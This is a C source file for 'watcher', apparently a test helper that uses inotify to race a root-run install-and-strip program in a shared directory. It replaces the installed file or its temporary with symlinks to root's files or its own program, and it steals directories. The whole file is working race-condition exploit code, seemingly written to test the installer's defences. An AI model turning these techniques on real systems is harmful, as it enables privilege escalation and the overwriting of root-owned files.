/* watcher UID GID MODE DIR NAME [OWN_DIR]: as UID:GID (no supplementary
   groups), watches DIR with inotify and attacks the next file that appears
   there as NAME or as NAME's --atomic temporary name (.NAME.install-...),
   the name a strip program would be given, the way another user who can
   write to the directory would, reacting to the events of each step:

     link   put a symbolic link in its place (DIR/.w-link, prepared by the
            caller, pointing to a file of root's)
     swap   put its own program in its place (DIR/.w-own), then, once the
            strip program has read it and finished its temporary file
            (st..., beside it: its mode changes last), and is about to
            write the result back, a link to another file of root's
            (DIR/.w-link2)
     temp   put its own program in its place, then, at the same moment,
            rename the strip program's temporary file (which holds the
            stripped copy of that program, made by root) over it

   With OWN_DIR, a directory of its own beside DIR holding the prepared
   files, it swaps DIR itself: DIR is renamed to DIR.stolen and OWN_DIR put
   at DIR, then the attack goes on in OWN_DIR under the name that appeared.
   With "+steal" after MODE it also steals a private directory that
   appears in DIR (.install-...): renamed to DIR/.w-stolen and replaced by
   a link to OWN_DIR or DIR/.w-dir.

   Writes "r" to its standard output once the watches are in place, then
   attacks once and goes on watching until it is killed.  Failed steps are
   ignored: the install it races may already be past them.  */
#ifndef _GNU_SOURCE
#define _GNU_SOURCE
#endif
#include <fcntl.h>
#include <grp.h>
#include <limits.h>
#include <stdio.h>
#include <stdlib.h>
#include <string.h>
#include <sys/inotify.h>
#include <unistd.h>

static const char *mode, *dir, *name, *own_dir;
/* The directory the attack works in: DIR, or OWN_DIR once it is at DIR. */
static int work_fd = -1;
static char target[NAME_MAX + 1];
static int step;
static int own_wd = -1;

static int is_target(const char *entry) {
  size_t len = strlen(name);
  if (strcmp(entry, name) == 0)
    return 1;
  return entry[0] == '.' && strncmp(entry + 1, name, len) == 0 &&
         strncmp(entry + 1 + len, ".install-", 9) == 0;
}

static void first_step(int inotify_fd, const char *entry) {
  snprintf(target, sizeof target, "%s", entry);
  if (own_dir) {
    char stolen[PATH_MAX];
    snprintf(stolen, sizeof stolen, "%s.stolen", dir);
    if (rename(dir, stolen) != 0 || rename(own_dir, dir) != 0)
      return;
    work_fd = open(dir, O_RDONLY | O_DIRECTORY);
    own_wd = inotify_add_watch(inotify_fd, dir, IN_ATTRIB);
  }
  if (strcmp(mode, "link") == 0)
    renameat(work_fd, ".w-link", work_fd, target);
  else
    renameat(work_fd, ".w-own", work_fd, target);
}

static void second_step(const char *strip_temp) {
  if (strcmp(mode, "swap") == 0)
    renameat(work_fd, ".w-link2", work_fd, target);
  else if (strcmp(mode, "temp") == 0)
    renameat(work_fd, strip_temp, work_fd, target);
}

static void steal_private_dir(const char *entry) {
  char stolen[PATH_MAX], link_to[PATH_MAX];
  snprintf(stolen, sizeof stolen, "%s/.w-stolen", dir);
  snprintf(link_to, sizeof link_to, "%s", own_dir ? own_dir : ".w-dir");
  char from[PATH_MAX];
  snprintf(from, sizeof from, "%s/%s", dir, entry);
  /* Failed steps are ignored (see above).  */
  if (rename(from, stolen) == 0 && symlink(link_to, from) != 0)
    return;
}

int main(int argc, char **argv) {
  if (argc != 6 && argc != 7) {
    fputs("usage: watcher UID GID MODE DIR NAME [OWN_DIR]\n", stderr);
    return 2;
  }
  char *plus = strchr(argv[3], '+');
  int steal = plus && strcmp(plus, "+steal") == 0;
  if (plus)
    *plus = '\0';
  mode = argv[3];
  dir = argv[4];
  name = argv[5];
  own_dir = argc == 7 ? argv[6] : NULL;
  if (setgroups(0, NULL) != 0 || setgid((gid_t)atol(argv[2])) != 0 ||
      setuid((uid_t)atol(argv[1])) != 0) {
    perror("watcher");
    return 2;
  }
  int inotify_fd = inotify_init1(IN_CLOEXEC);
  work_fd = open(dir, O_RDONLY | O_DIRECTORY);
  int dir_wd =
      inotify_fd < 0 ? -1 : inotify_add_watch(inotify_fd, dir, IN_CREATE | IN_ATTRIB | IN_ONLYDIR);
  if (dir_wd < 0 || work_fd < 0) {
    perror("watcher");
    return 2;
  }
  if (write(STDOUT_FILENO, "r", 1) != 1)
    return 2;
  int stole = !steal;
  for (;;) {
    char buf[4096] __attribute__((aligned(__alignof__(struct inotify_event))));
    ssize_t n = read(inotify_fd, buf, sizeof buf);
    if (n <= 0)
      return 2;
    for (char *p = buf; p < buf + n;) {
      struct inotify_event *e = (struct inotify_event *)p;
      p += sizeof *e + e->len;
      if (!e->len)
        continue;
      int in_work_dir = own_dir ? e->wd == own_wd : e->wd == dir_wd;
      if (e->wd == dir_wd && (e->mask & IN_CREATE) && (e->mask & IN_ISDIR) && !stole &&
          strncmp(e->name, ".install-", 9) == 0) {
        stole = 1;
        steal_private_dir(e->name);
      } else if (step == 0 && e->wd == dir_wd && (e->mask & IN_CREATE) && !(e->mask & IN_ISDIR) &&
                 is_target(e->name)) {
        step = 1;
        first_step(inotify_fd, e->name);
      } else if (step == 1 && in_work_dir && (e->mask & IN_ATTRIB) &&
                 strncmp(e->name, "st", 2) == 0) {
        step = 2;
        second_step(e->name);
      }
    }
  }
}
